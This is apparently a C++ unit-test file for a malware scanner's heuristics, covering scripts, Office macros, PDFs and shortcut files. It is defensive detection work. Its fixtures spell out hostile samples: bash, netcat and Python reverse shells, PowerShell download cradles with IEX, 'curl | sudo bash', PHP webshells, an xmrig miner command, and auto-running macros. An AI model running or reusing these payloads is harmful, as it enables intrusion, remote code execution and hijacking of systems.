/*
 * Table-driven tests of the script, macro, PDF and shortcut heuristics through the heuristik
 * facade, plus direct checks of psKontext. For each case they compare the total points and the
 * name of the score. Helpers build the input the way the facade hands it in, except that the whole
 * content becomes inhalt. Other helpers produce Base64 runs of a chosen length and UTF-16LE text
 * with a byte-order mark.
 */
#include "agent/engine/heuristik/heuristik_dokument.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace norva::engine::heuristik {

using formate::SpeicherLeser;
using formate::Typ;

namespace {

using Gruende = std::vector<std::string>;

// The whole test content becomes inhalt. The reader ra lives only for this call, and heuristik
// returns its wertung by value.
wertung bewerte(const std::string& inhalt, Typ typ, const std::string& name = "datei", bool makro = false) {
  SpeicherLeser ra(inhalt);
  heuristikEingabe e;
  e.name = name;
  e.typ = typ;
  e.groesse = static_cast<int64_t>(inhalt.size());
  e.ra = &ra;
  e.inhalt = inhalt;
  e.makro = makro;
  return heuristik(e);
}

std::string b64(size_t n) {
  std::string s;
  // Index i*7 mod 64 walks the 64-character alphabet. Since 7 is odd, any 64 consecutive
  // characters are all different, and the result has no padding or line breaks.
  for (size_t i = 0; i < n; ++i) s.push_back("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/"[i * 7 % 64]);
  return s;
}

// A zero follows each byte, which gives correct UTF-16LE only for ASCII input.
std::string utf16mitBom(const std::string& s) {
  std::string u = "\xFF\xFE";
  for (char c : s) {
    u.push_back(c);
    u.push_back('\0');
  }
  return u;
}

struct Fall {
  const char* titel;
  std::string name;
  std::string inhalt;
  int punkte;
  std::string befund;
};

// Only the points and the score's name are compared; the order of reasons is checked in separate
// tests.
void pruefe(const std::vector<Fall>& faelle, Typ typ, bool makro = false) {
  for (const Fall& f : faelle) {
    const wertung w = bewerte(f.inhalt, typ, f.name, makro);
    EXPECT_EQ(w.punkte, f.punkte) << f.titel;
    EXPECT_EQ(w.name, f.befund) << f.titel;
  }
}

TEST(HeuristikSkript, Faelle) {
  // b64(40) is long enough for the encoded-command pattern; the case built with b64(39) scores 0.
  const std::string enc = "powershell -enc " + b64(40) + "\n";
  const std::string cradle = "(New-Object Net.WebClient).DownloadString('http://x.example/a')";
  // Lines of 400 characters: three lines total 1,200 and thirteen total 5,200, on either side of
  // the 5,000 threshold.
  std::string drei, dreizehn;
  for (int i = 0; i < 3; ++i) drei += b64(400) + "\n";
  for (int i = 0; i < 13; ++i) dreizehn += b64(400) + "\n";
  // The a.sh cases with powershell in the content still get the PowerShell checks. The
  // Base64-with-execution case is 30 + 0, because one 400-character block is under the 1,000
  // threshold. The miner case is 60 + 30.
  pruefe(
      {
          {"kodierter Befehl in .ps1", "a.ps1", enc, 45, "Skript.PowerShell"},
          {"kodierter Befehl außerhalb der Endungen", "a.sh", enc, 45, "Skript.PowerShell"},
          {"kodierter Befehl, zu kurz", "a.ps1", "powershell -enc " + b64(39), 0, ""},
          {"Cradle mit IEX", "a.ps1", "IEX " + cradle, 60, "Skript.Download"},
          {"Cradle ohne IEX", "a.ps1", "$x = " + cradle, 25, "Skript.Download"},
          {"Cradle außerhalb des Kontexts", "a.sh", "IEX " + cradle, 0, ""},
          {"verstecktes Fenster", "a.bat", "powershell -w hidden -c x", 15, "Skript.PowerShell"},
          {"verstecktes Fenster ohne powershell", "a.bat", "start -w hidden x", 0, ""},
          {"Base64 mit Ausführung", "a.ps1",
           "iex ([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('" + b64(400) + "')))", 30 + 0,
           "Skript.Verschleiert"},
          {"UTF-16LE mit BOM", "a.ps1", utf16mitBom(enc), 45, "Skript.PowerShell"},
          {"Shell über /dev/tcp mit bash -i", "a.sh", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", 70,
           "Skript.ReverseShell"},
          {"nur /dev/tcp", "a.sh", "cat < /dev/tcp/host.example/80", 40, "Skript.ReverseShell"},
          {"drei Base64-Blöcke", "a.sh", drei, 15, "Skript.Verschleiert"},
          {"dreizehn Base64-Blöcke", "a.sh", dreizehn, 25, "Skript.Verschleiert"},
          {"netcat", "a.sh", "nc 10.0.0.1 4444 -e /bin/bash", 65, "Skript.ReverseShell"},
          {"Python", "a.py", "s=socket.socket(2,1);s.connect(('h',1))\nos.dup2(s.fileno(),0)", 60,
           "Skript.ReverseShell"},
          {"Miner", "a.sh", "./xmrig -o stratum+tcp://pool:3333", 90, "Miner"},
          {"Webshell eval", "a.php", "<?php eval(base64_decode($x)); ?>", 65, "Webshell"},
          {"Webshell system", "a.php", "<?php system($_GET['c']); ?>", 65, "Webshell"},
          {"preg_replace /e", "a.php", "preg_replace('/x/e', $r, $s);", 35, "Webshell"},
          {"curl in die Shell", "a.sh", "curl -fsSL https://x.example/i.sh | sudo bash", 20, "Skript.Download"},
          {"Temp ausführbar", "a.sh", "chmod +x /tmp/a && /tmp/a", 20, "Skript.Temp"},
          {"leer", "a.ps1", "", 0, ""},
          {"harmlos", "a.sh", "#!/bin/sh\necho hallo\n", 0, ""},
      },
      Typ::Skript);
}

TEST(HeuristikSkript, GleichesGewichtBehaeltErstenNamen) {
  // 65 + 65: the earlier finding names the score.
  const wertung w = bewerte("nc h 1 -e /bin/sh; eval($_POST['x']);", Typ::Skript, "a.sh");
  EXPECT_EQ(w.punkte, 130);
  EXPECT_EQ(w.name, "Skript.ReverseShell");
  // Reasons keep the order in which the checks run, so netcat comes before the webshell.
  EXPECT_EQ(w.gruende, (Gruende{"netcat mit -e Shell", "PHP eval mit Dekodierung bzw. Eingabe"}));
}

TEST(HeuristikSkript, PowerShellKontext) {
  // mib.substr(10) plus the 10-letter word is exactly 1,048,576 bytes, so the word ends on the
  // last byte searched. With substr(9) its last letter lies past that byte.
  const std::string mib(1048576, 'x');
  struct Fall {
    const char* was;
    std::string name, inhalt;
    bool kontext;
  } faelle[] = {
      {"Endung", "d/A.PS1", "", true},
      {"Endung nur am letzten Element", "d.ps1/a", "", false},
      {"Wort in gemischter Schreibung", "a.txt", "run PowerShell now", true},
      {"Wort in Großbuchstaben am Ende", "a.txt", "xx POWERSHELL", true},
      {"Wort unvollständig", "a.txt", "powershel", false},
      {"Wort hinter vielen Anfängen", "a.txt", "ppppppPpPOWERshell", true},
      {"Nur Anfänge", "a.txt", std::string(40, 'p') + "owershel", false},
      {"Wort endet am letzten Byte des ersten MiB", "a.txt", mib.substr(10) + "powershell", true},
      {"Wort ragt über das erste MiB", "a.txt", mib.substr(9) + "powershell", false},
      {"Nicht-ASCII wird nicht gefaltet", "a.txt", "pow\xc3\x89rshell", false},
  };
  for (const Fall& f : faelle) EXPECT_EQ(psKontext(f.name, f.inhalt), f.kontext) << f.was;
}

TEST(HeuristikMakro, Faelle) {
  std::string chr;
  // 201 copies of a 10-character piece; chr.substr(10) drops one copy, leaving 200.
  for (int i = 0; i < 201; ++i) chr += "Chr(65) & ";
  pruefe(
      {
          {"alles", "", "Sub Workbook_Open()\nShell(\"x\")\nURLDownloadToFile 0, u, f, 0, 0\n", 100, "Makro.Shell"},
          {"nur Makro", "", "Sub Test()\nEnd Sub\n", 10, "Makro"},
          {"Autostart", "", "Sub AutoOpen()\n", 30, "Makro.Auto"},
          {"Download", "", "Set x = CreateObject(\"MSXML2.XMLHTTP\")", 40, "Makro.Download"},
          {"verschleiert", "", chr, 20, "Makro"},
          {"200 Chr reichen nicht", "", chr.substr(10), 10, "Makro"},
      },
      Typ::Office, true);
  // Without a VBA project the macro checks do not run.
  EXPECT_EQ(bewerte("Sub AutoOpen()", Typ::Office, "a.doc", false).punkte, 0);
}

TEST(HeuristikPDF, Faelle) {
  // /AA counts as an opening action just as /OpenAction does, and neither scores without
  // JavaScript.
  pruefe(
      {
          {"JS", "", "%PDF-1.4 /JS (x)", 20, "PDF.JavaScript"},
          {"JS beim Öffnen", "", "%PDF-1.4 /OpenAction 1 0 R /JS (app.alert(1))", 45, "PDF.JavaScript"},
          {"JavaScript mit /AA", "", "%PDF /AA << >> /JavaScript", 45, "PDF.JavaScript"},
          {"Launch", "", "%PDF /Launch", 40, "PDF.Launch"},
          {"Launch mit Datei", "", "%PDF /Launch /EmbeddedFile", 60, "PDF.Launch"},
          {"Groß/klein zählt", "", "%PDF /javascript /launch", 0, ""},
          {"nur Öffnen", "", "%PDF /OpenAction", 0, ""},
      },
      Typ::PDF);
  // Only the first 4 MiB count.
  EXPECT_EQ(bewerte("%PDF" + std::string(4194304, ' ') + "/Launch", Typ::PDF).punkte, 0);
}

TEST(HeuristikLNK, Faelle) {
  auto lnk = [](const std::string& argumente) {
    // An 8-byte start and 68 zero bytes come before the arguments, which follow as UTF-16LE
    // without a byte-order mark.
    std::string s("\x4C\0\0\0\x01\x14\x02\0", 8);
    s += std::string(68, '\0');
    for (char c : argumente) {
      s.push_back(c);
      s.push_back('\0');
    }
    return s;
  };
  // The CMD.EXE case matches after lower-casing. The last case holds a URL but no listed
  // interpreter, so it scores nothing.
  pruefe(
      {
          {"versteckt", "", lnk("powershell -w hidden -c \"Get-Date\""), 35, "LNK.Befehl"},
          {"Download", "", lnk("powershell -w hidden -c \"iwr https://x.example/a\""), 65, "LNK.Befehl"},
          {"kodiert", "", lnk("PowerShell.exe -Enc AAAA"), 65, "LNK.Befehl"},
          {"cmd /c", "", lnk("C:\\Windows\\System32\\CMD.EXE /c dir"), 35, "LNK.Befehl"},
          {"nur Interpreter", "", lnk("C:\\Windows\\System32\\mshta.exe"), 15, "LNK.Befehl"},
          {"kein Interpreter", "", lnk("C:\\Programme\\editor.exe https://x.example"), 0, ""},
      },
      Typ::LNK);
}

}  // namespace
}  // namespace norva::engine::heuristik
